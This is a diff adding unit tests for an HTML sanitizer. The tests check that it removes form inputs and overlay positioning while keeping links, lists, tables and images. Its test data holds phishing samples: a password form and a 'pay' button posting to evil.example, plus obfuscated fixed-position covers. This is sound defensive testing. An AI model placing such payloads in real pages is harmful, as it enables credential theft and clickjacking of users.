@@ -12,6 +12,45 @@ describe('server HTML', () => {
     expect(sanitizeHtml(html)).toBe(out)
   })
 
+  it.each([
+    [
+      'a form asking for a password',
+      '<p>领取</p><form action="https://evil.example"><input type="password" name="pw"><button>确定</button></form>',
+      '<p>领取</p>',
+    ],
+    ['a lone password field', '<input type="password" placeholder="支付密码">', ''],
+    ['a select and a text area', '<select><option>1</option></select><textarea>t</textarea><b>b</b>', '<b>b</b>'],
+    ['a button outside a form, keeping its text', '<button formaction="https://evil.example">付款</button>', '付款'],
+  ])('takes no input: drops %s', (_, html, out) => {
+    expect(sanitizeHtml(html)).toBe(out)
+  })
+
+  it.each([
+    ['a cover over the app', '<div style="position:fixed;inset:0;z-index:99999">x</div>'],
+    ['a sticky bar', '<div style="position: sticky; top: 0">x</div>'],
+    ['an absolute layer', '<div style="color:red;position:absolute;top:0;left:0">x</div>'],
+    ['upper case and !important', '<div style="POSITION: FIXED !important">x</div>'],
+    ['a comment inside', '<div style="position:/**/fixed">x</div>'],
+    ['the prefixed sticky', '<div style="position:-webkit-sticky">x</div>'],
+  ])('stays in its box: drops the position of %s', (_, html) => {
+    const out = sanitizeHtml(html)
+    expect(out).not.toMatch(/position/i)
+    expect(out).toContain('>x</div>')
+  })
+
+  it('keeps the other styles of an element whose position went', () => {
+    const out = sanitizeHtml('<div style="color:red;position:absolute;top:0">x</div>')
+    expect(out).toMatch(/color: ?red/)
+    expect(out).not.toMatch(/absolute/)
+  })
+
+  it('keeps relative and static positions, links, lists, tables and pictures', () => {
+    const html =
+      '<div style="position:relative">a</div><p style="position:static">b</p><ul><li>一</li></ul>' +
+      '<table><tbody><tr><td>c</td></tr></tbody></table><a href="https://tavrin.example/x">链接</a><img src="/a.png" alt="图">'
+    expect(sanitizeHtml(html)).toBe(html)
+  })
+
   it('keeps text, pictures, inline styles and videos', () => {
     const out = sanitizeHtml(
       '<h3 style="color:red">权益</h3><p><img src="/a.png" style="width:100%"></p><video src="/v.mp4" controls></video>',
